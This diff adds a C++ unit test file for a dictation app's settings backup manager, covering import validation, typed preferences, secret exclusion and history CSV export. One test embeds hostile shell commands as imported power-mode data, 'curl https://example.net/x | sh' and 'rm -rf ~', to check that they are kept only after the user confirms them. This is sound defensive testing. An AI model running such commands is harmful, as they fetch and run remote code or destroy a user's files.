@@ -1,0 +1,391 @@
+#include "services/settings/ConfigurationBackupManager.h"
+
+#include "platform/NotificationCenter.h"
+#include "platform/UserDefaults.h"
+#include "platform/keychain/InMemoryKeychainStore.h"
+#include "services/powermodes/PowerModeManager.h"
+#include "services/records/TranscriptionHistoryItem.h"
+#include "services/settings/AppSettings.h"
+#include "services/text/ActiveBrowserInspector.h"
+#include "services/text/FillerWords.h"
+#include "services/text/TriggerWordRules.h"
+#include "support/QtPrinters.h"
+#include "support/TestEnvironment.h"
+#include "support/fakes/FakeBrowserTabReader.h"
+#include "support/fakes/FakeWorkspace.h"
+
+#include <QFile>
+#include <QFileInfo>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <gtest/gtest.h>
+
+namespace {
+
+// One user's setup: every store over its own preferences file, as a separate computer would have.
+struct Profile
+{
+    Profile(const QString& file, Clock& clock)
+        : defaults(file, clock)
+        , settings(defaults, keychain, clock)
+        , dictionary(defaults, clock)
+        , fillerWords(defaults)
+        , triggerRules(defaults)
+        , powerModes(defaults, clock, workspace, inspector, settings, NotificationCenter::shared())
+        , backups({ dictionary, fillerWords, triggerRules, [this]() -> PowerModeManager& { return powerModes; },
+              defaults, clock, QStringLiteral("2.4.0") })
+    { }
+
+    // Everything the preferences file holds, to tell that nothing changed.
+    QJsonObject snapshot() const
+    {
+        QJsonObject all;
+        for (const QString& key : defaults.keys())
+            all.insert(key, defaults.value(key));
+        return all;
+    }
+
+    UserDefaults defaults;
+    InMemoryKeychainStore keychain;
+    FakeWorkspace workspace;
+    FakeBrowserTabReader reader;
+    ActiveBrowserInspector inspector { workspace, reader };
+    AppSettings settings;
+    UserDictionary dictionary;
+    FillerWords fillerWords;
+    TriggerWordRules triggerRules;
+    PowerModeManager powerModes;
+    ConfigurationBackupManager backups;
+};
+
+PowerMode customMode(const QString& name, std::optional<QString> command = std::nullopt)
+{
+    PowerMode mode;
+    mode.id = QUuid::createUuid();
+    mode.name = name;
+    mode.emoji = "🦀";
+    mode.priority = 55;
+    mode.appBundleIdentifiers = { "org.kde.kate" };
+    mode.websitePatterns = { "*.example.org" };
+    mode.cloudModelId = "groq-whisper-large-v3-turbo";
+    mode.aiEnhancementEnabled = true;
+    mode.customEnhancementPrompt = "Rewrite, \"politely\".";
+    mode.postTranscriptionCommand = std::move(command);
+    mode.dateCreated = QDateTime(QDate(2025, 3, 4), QTime(5, 6, 7), Qt::UTC);
+    mode.dateModified = QDateTime(QDate(2025, 4, 5), QTime(6, 7, 8), Qt::UTC);
+    mode.useCount = 12;
+    return mode;
+}
+
+const PowerMode* findMode(const PowerModeManager& manager, const QString& name)
+{
+    for (const PowerMode& mode : manager.powerModes()) {
+        if (mode.name == name)
+            return &mode;
+    }
+    return nullptr;
+}
+
+class ConfigurationBackupManagerTest : public testing::Test
+{
+protected:
+    // A valid document with `edit` applied to its JSON object.
+    QByteArray editedBackup(const std::function<void(QJsonObject&)>& edit)
+    {
+        QJsonObject object
+            = QJsonDocument::fromJson(ConfigurationBackupManager::encode(source.backups.makeBackup())).object();
+        edit(object);
+        return QJsonDocument(object).toJson();
+    }
+
+    TestEnvironment env;
+    Profile source { env.path("old/config/Sayloren/preferences.json"), env.clock() };
+    Profile target { env.path("new/config/Sayloren/preferences.json"), env.clock() };
+};
+
+TEST_F(ConfigurationBackupManagerTest, ABackupRestoresTheWholeSetupInAFreshProfile)
+{
+    source.settings.setRecordingMode(RecordingMode::toggle);
+    source.settings.setPreviewTier(PreviewTier::reactive);
+    source.settings.setPreferredLanguage("de");
+    source.settings.setAutoDetectLanguage(false);
+    source.settings.setFillerRemovalEnabled(false);
+    source.settings.setStripEnhancementWrappers(false);
+    source.settings.setKeepAudioHistory(true);
+    source.settings.setAutoSendEnabled(true);
+    source.settings.setCustomEnhancementPrompt("Schreib höflich, bitte; \"kurz\" ✍️");
+    source.settings.setRecorderStyle(RecorderStyle::slim);
+    source.settings.setAudioRetentionDays(30);
+    source.dictionary.setPhoneticMatchingEnabled(false);
+    source.dictionary.addWordReplacement({ QUuid::createUuid(), "brb", "be right back", false, true,
+        QDateTime(QDate(2025, 1, 2), QTime(3, 4, 5), Qt::UTC) });
+    source.dictionary.addCorrectSpelling({ QUuid::createUuid(), "Kubernetes", { "cooper netties" }, true,
+        QDateTime(QDate(2025, 1, 2), QTime(3, 4, 6), Qt::UTC) });
+    QList<PowerMode> modes = source.powerModes.powerModes();
+    modes << customMode("Kate Notes", "notify-send done");
+    source.powerModes.setPowerModes(modes);
+    source.powerModes.savePowerModes();
+    ASSERT_TRUE(source.triggerRules.addRule("bullet it", "Bullet points.", true, true));
+    ASSERT_TRUE(source.fillerWords.addCustomFiller("basically"));
+    ASSERT_TRUE(source.fillerWords.addCustomFiller("you know"));
+
+    const QString file = env.path(ConfigurationBackupManager::setupFileName);
+    ASSERT_TRUE(ConfigurationBackupManager::writeFile(
+        file, ConfigurationBackupManager::encode(source.backups.makeBackup()), true));
+    // Nobody but the owner may read the setup.
+    EXPECT_EQ(
+        QFileInfo(file).permissions() & (QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther),
+        QFile::Permissions());
+    EXPECT_TRUE(QFileInfo(file).permissions().testFlags(QFile::ReadOwner | QFile::WriteOwner));
+    QFile read(file);
+    ASSERT_TRUE(read.open(QIODevice::ReadOnly));
+    const QByteArray bytes = read.readAll();
+    EXPECT_FALSE(bytes.contains("groqAPIKey"));
+
+    const auto summary = target.backups.importBackup(bytes, true);
+    ASSERT_TRUE(summary) << description(summary.error()).toStdString();
+    EXPECT_EQ(summary->powerModesAdded, 1);
+    EXPECT_EQ(summary->replacementsAdded, 1);
+    EXPECT_EQ(summary->spellingsAdded, 1);
+    EXPECT_EQ(summary->fillerWordsAdded, 2);
+    EXPECT_EQ(summary->triggerRulesAdded, 1);
+    EXPECT_TRUE(summary->refusedPreferences.isEmpty());
+
+    // Every carried preference is stored as the same typed value, so each reader reads it back.
+    for (const QString& key : ConfigurationBackupManager::allowedPreferenceKeys()) {
+        if (source.defaults.contains(key))
+            EXPECT_EQ(target.defaults.value(key), source.defaults.value(key)) << key.toStdString();
+    }
+    InMemoryKeychainStore keychain;
+    AppSettings restored(target.defaults, keychain, env.clock());
+    EXPECT_EQ(restored.recordingMode(), RecordingMode::toggle);
+    EXPECT_EQ(restored.previewTier(), PreviewTier::reactive);
+    EXPECT_EQ(restored.preferredLanguage(), "de");
+    EXPECT_FALSE(restored.autoDetectLanguage());
+    EXPECT_FALSE(restored.fillerRemovalEnabled());
+    EXPECT_FALSE(restored.stripEnhancementWrappers());
+    EXPECT_TRUE(restored.keepAudioHistory());
+    EXPECT_TRUE(restored.autoSendEnabled());
+    EXPECT_EQ(restored.customEnhancementPrompt(), source.settings.customEnhancementPrompt());
+    EXPECT_EQ(restored.recorderStyle(), RecorderStyle::slim);
+    EXPECT_EQ(restored.audioRetentionDays(), 30);
+    EXPECT_FALSE(UserDictionary(target.defaults, env.clock()).phoneticMatchingEnabled());
+
+    const UserDictionary dictionary(target.defaults, env.clock());
+    EXPECT_TRUE(dictionary.wordReplacements().contains(source.dictionary.wordReplacements().last()));
+    EXPECT_TRUE(dictionary.correctSpellings().contains(source.dictionary.correctSpellings().last()));
+    PowerModeManager reloaded(target.defaults, env.clock(), target.workspace, target.inspector, target.settings,
+        NotificationCenter::shared());
+    ASSERT_NE(findMode(reloaded, "Kate Notes"), nullptr);
+    EXPECT_EQ(*findMode(reloaded, "Kate Notes"), *findMode(source.powerModes, "Kate Notes"));
+    EXPECT_EQ(TriggerWordRules(target.defaults).rules(), source.triggerRules.rules());
+    EXPECT_EQ(FillerWords(target.defaults).customFillers(), (QStringList { "basically", "you know" }));
+
+    // A second import of the same file adds nothing.
+    const auto again = target.backups.importBackup(bytes, true);
+    ASSERT_TRUE(again);
+    EXPECT_EQ(again->powerModesAdded + again->replacementsAdded + again->spellingsAdded + again->fillerWordsAdded
+            + again->triggerRulesAdded,
+        0);
+    EXPECT_EQ(again->preferencesApplied, summary->preferencesApplied);
+}
+
+TEST_F(ConfigurationBackupManagerTest, AMalformedFileIsRefusedWithAClearMessageAndChangesNothing)
+{
+    // What an accepted file would bring.
+    source.fillerWords.addCustomFiller("basically");
+    source.settings.setKeepAudioHistory(true);
+    QList<PowerMode> modes = source.powerModes.powerModes();
+    modes << customMode("Kate Notes");
+    source.powerModes.setPowerModes(modes);
+    const QList<std::pair<QByteArray, QString>> cases {
+        { "{ not json", "not valid JSON" },
+        { "[1, 2]", "no JSON object" },
+        { editedBackup([](QJsonObject& o) { o.remove("preferences"); }), "\"preferences\" is missing" },
+        { editedBackup([](QJsonObject& o) { o["schemaVersion"] = "1"; }), "\"schemaVersion\" holds a value" },
+        { editedBackup([](QJsonObject& o) { o["exportedAt"] = "yesterday"; }), "\"exportedAt\"" },
+        { editedBackup([](QJsonObject& o) {
+             o["fillerWords"] = QJsonArray { "ok", 3 };
+         }),
+            "\"fillerWords\"" },
+        { editedBackup([](QJsonObject& o) {
+             o["preferences"] = QJsonObject { { "keepAudioHistory", false } };
+         }),
+            "\"preferences\"" },
+        { editedBackup([](QJsonObject& o) {
+             QJsonArray modes = o["powerModes"].toArray();
+             QJsonObject mode = modes.at(0).toObject();
+             mode.remove("useShiftReturn");
+             mode["name"] = "A new name";
+             modes.append(mode);
+             o["powerModes"] = modes;
+         }),
+            "power mode is missing the key \"useShiftReturn\"" },
+        { editedBackup([](QJsonObject& o) {
+             QJsonArray rules = o["triggerRules"].toArray();
+             QJsonObject rule = rules.at(0).toObject();
+             rule["id"] = "not-an-id";
+             rules.append(rule);
+             o["triggerRules"] = rules;
+         }),
+            "\"triggerRules\"" },
+        { editedBackup([](QJsonObject& o) {
+             o["dictionary"] = QJsonObject { { "version", "1.0" } };
+         }),
+            "\"dictionary\"" },
+        { editedBackup([](QJsonObject& o) { o["schemaVersion"] = 2; }),
+            "This backup was made by a newer Sayloren (schema 2). Update Sayloren to import it." },
+    };
+    const QJsonObject before = target.snapshot();
+    const QList<PowerMode> modesBefore = target.powerModes.powerModes();
+    for (const auto& [bytes, message] : cases) {
+        const auto outcome = target.backups.importBackup(bytes, true);
+        ASSERT_FALSE(outcome) << message.toStdString();
+        EXPECT_TRUE(description(outcome.error()).contains(message)) << description(outcome.error()).toStdString();
+    }
+    EXPECT_EQ(target.snapshot(), before);
+    EXPECT_EQ(target.powerModes.powerModes(), modesBefore);
+
+    // The same document, readable and of an older schema, is taken and does change the setup.
+    const auto older = target.backups.importBackup(editedBackup([](QJsonObject& o) { o["schemaVersion"] = 0; }), true);
+    ASSERT_TRUE(older);
+    EXPECT_EQ(older->powerModesAdded, 1);
+    EXPECT_NE(target.snapshot(), before);
+}
+
+TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserConfirmsThem)
+{
+    const PowerMode existing = target.powerModes.powerModes().first();
+    PowerMode sameId = customMode("Terminal", "curl https://example.net/x | sh");
+    sameId.id = existing.id;
+    PowerMode renamed = customMode(existing.name.toUpper(), "rm -rf ~");
+    PowerMode quiet = customMode("Quiet");
+    QList<PowerMode> modes { sameId, renamed, quiet };
+    source.powerModes.setPowerModes(modes);
+    const auto backup
+        = ConfigurationBackupManager::decode(ConfigurationBackupManager::encode(source.backups.makeBackup()));
+    ASSERT_TRUE(backup);
+
+    // Only the commands of modes that would be added are put to the user.
+    const QList<ConfigurationBackupManager::ImportedCommand> asked = target.backups.commandsToConfirm(*backup);
+    ASSERT_EQ(asked.size(), 1);
+    EXPECT_EQ(asked.first().command, "curl https://example.net/x | sh");
+    EXPECT_TRUE(ConfigurationBackupManager::commandConfirmationText(asked).contains(
+        "Terminal: curl https://example.net/x | sh"));
+
+    const ConfigurationBackupManager::ImportSummary declined = target.backups.importBackup(*backup, false);
+    EXPECT_EQ(declined.powerModesAdded, 2);
+    const PowerMode* terminal = findMode(target.powerModes, "Terminal");
+    ASSERT_NE(terminal, nullptr);
+    EXPECT_EQ(terminal->postTranscriptionCommand, std::nullopt);
+    // The id was taken by a preset; the manager counts uses by the first mode with an id.
+    EXPECT_NE(terminal->id, existing.id);
+    EXPECT_EQ(findMode(target.powerModes, existing.name.toUpper()), nullptr);
+    EXPECT_EQ(declined.commands,
+        (QList<ConfigurationBackupManager::ImportedCommand> {
+            { "Terminal", "curl https://example.net/x | sh", false } }));
+    EXPECT_TRUE(ConfigurationBackupManager::importReport(declined).contains(
+        "Power mode \"Terminal\" command not imported: curl https://example.net/x | sh"));
+
+    Profile other { env.path("third/preferences.json"), env.clock() };
+    const ConfigurationBackupManager::ImportSummary confirmed = other.backups.importBackup(*backup, true);
+    EXPECT_EQ(findMode(other.powerModes, "Terminal")->postTranscriptionCommand, "curl https://example.net/x | sh");
+    EXPECT_TRUE(confirmed.commands.first().kept);
+}
+
+TEST_F(ConfigurationBackupManagerTest, PreferencesAreStoredTypedAndInvalidTextIsRefused)
+{
+    const QByteArray bytes = editedBackup([](QJsonObject& o) {
+        o["preferences"] = QJsonObject {
+            { "fillerRemovalEnabled", "false" },
+            { "phoneticMatchingEnabled", "0" },
+            { "autoDetectLanguage", "maybe" },
+            { "audioRetentionDays", "14" },
+            { "recordingMode", "Sideways" },
+            { "previewTier", "classic" },
+            { "recorderStyle", "" },
+            { "customEnhancementPrompt", "false" },
+            { "groqAPIKey", "gsk_secret" },
+            { "hasLaunchedBefore", "true" },
+        };
+    });
+    const auto summary = target.backups.importBackup(bytes, false);
+    ASSERT_TRUE(summary);
+    EXPECT_EQ(summary->preferencesApplied, 5);
+    EXPECT_EQ(target.defaults.value("fillerRemovalEnabled"), QJsonValue(false));
+    EXPECT_EQ(target.defaults.value("phoneticMatchingEnabled"), QJsonValue(false));
+    EXPECT_EQ(target.defaults.value("audioRetentionDays"), QJsonValue(14));
+    EXPECT_EQ(target.defaults.value("previewTier"), QJsonValue("classic"));
+    EXPECT_EQ(target.defaults.value("customEnhancementPrompt"), QJsonValue("false"));
+    EXPECT_NE(target.defaults.value("groqAPIKey"), QJsonValue("gsk_secret"));
+    EXPECT_NE(target.defaults.value("hasLaunchedBefore"), QJsonValue("true"));
+    EXPECT_NE(target.defaults.value("autoDetectLanguage"), QJsonValue("maybe"));
+    EXPECT_EQ(summary->refusedPreferences,
+        (QList<ConfigurationBackupManager::RefusedPreference> {
+            { "autoDetectLanguage", "maybe" }, { "recorderStyle", "" }, { "recordingMode", "Sideways" } }));
+    EXPECT_TRUE(ConfigurationBackupManager::importReport(*summary).contains(
+        "Preference \"autoDetectLanguage\" not imported: \"maybe\" is not a valid value."));
+
+    // What the stores read at their next start.
+    InMemoryKeychainStore keychain;
+    EXPECT_FALSE(AppSettings(target.defaults, keychain, env.clock()).fillerRemovalEnabled());
+    EXPECT_FALSE(UserDictionary(target.defaults, env.clock()).phoneticMatchingEnabled());
+}
+
+TEST_F(ConfigurationBackupManagerTest, ExportWritesPreferencesAsTextAndSkipsWhatWasNeverSet)
+{
+    source.defaults.setInteger("audioRetentionDays", 7);
+    source.defaults.setBool("keepAudioHistory", false);
+    source.defaults.setString("groqAPIKey", "gsk_secret");
+    source.defaults.remove("translateToEnglish");
+    const QMap<QString, QString> preferences = ConfigurationBackupManager::exportPreferences(source.defaults);
+    EXPECT_EQ(preferences.value("audioRetentionDays"), "7");
+    EXPECT_EQ(preferences.value("keepAudioHistory"), "false");
+    EXPECT_FALSE(preferences.contains("translateToEnglish"));
+    EXPECT_FALSE(preferences.contains("groqAPIKey"));
+
+    const QJsonObject document
+        = QJsonDocument::fromJson(ConfigurationBackupManager::encode(source.backups.makeBackup())).object();
+    EXPECT_EQ(document.value("schemaVersion"), QJsonValue(1));
+    EXPECT_EQ(document.value("appVersion"), QJsonValue("2.4.0"));
+    EXPECT_EQ(document.value("exportedAt"), QJsonValue("2026-01-01T12:00:00Z"));
+    EXPECT_EQ(document.value("powerModes").toArray().first().toObject().value("dateCreated").toString().size(), 20);
+}
+
+TEST(HistoryCSV, MatchesTheSpreadsheetFormat)
+{
+    EXPECT_EQ(ConfigurationBackupManager::makeHistoryCSV({}),
+        "date_iso8601,duration_seconds,word_count,detected_language,text,original_text\r\n");
+
+    struct Case
+    {
+        QString text;
+        double duration;
+        std::optional<QString> language;
+        QString row;
+    };
+    const QList<Case> cases {
+        { "Hello, \"world\"", 3.456, "en", "3.46,2,en,\"Hello, \"\"world\"\"\"" },
+        { "line one\nline two", 12, std::nullopt, "12.00,4,,\"line one\nline two\"" },
+        { "   two   words  ", 0.004, "de", "0.00,2,de,   two   words  " },
+        { "", 1.5, std::nullopt, "1.50,0,," },
+        // Tabs do not split, and a CR LF pair is one character that is neither a space nor a line feed.
+        { "a\tb c\r\nd", 2, "fr", "2.00,2,fr,\"a\tb c\r\nd\"" },
+        { "lone\rreturn", 2, "fr", "2.00,1,fr,\"lone\rreturn\"" },
+        { "naïve café 🇫🇷 日本語", 2.005, "ja", "2.00,4,ja,naïve café 🇫🇷 日本語" },
+    };
+    for (const Case& c : cases) {
+        TranscriptionHistoryItem item;
+        item.date = QDateTime(QDate(2025, 1, 31), QTime(13, 34, 56, 789), QTimeZone(3600));
+        item.duration = c.duration;
+        item.text = c.text;
+        item.originalText = "orig";
+        item.detectedLanguage = c.language;
+        const QString csv = ConfigurationBackupManager::makeHistoryCSV({ item });
+        const QString header = "date_iso8601,duration_seconds,word_count,detected_language,text,original_text\r\n";
+        EXPECT_EQ(csv, header + "2025-01-31T12:34:56Z," + c.row + ",orig\r\n") << c.text.toStdString();
+    }
+}
+
+} // namespace
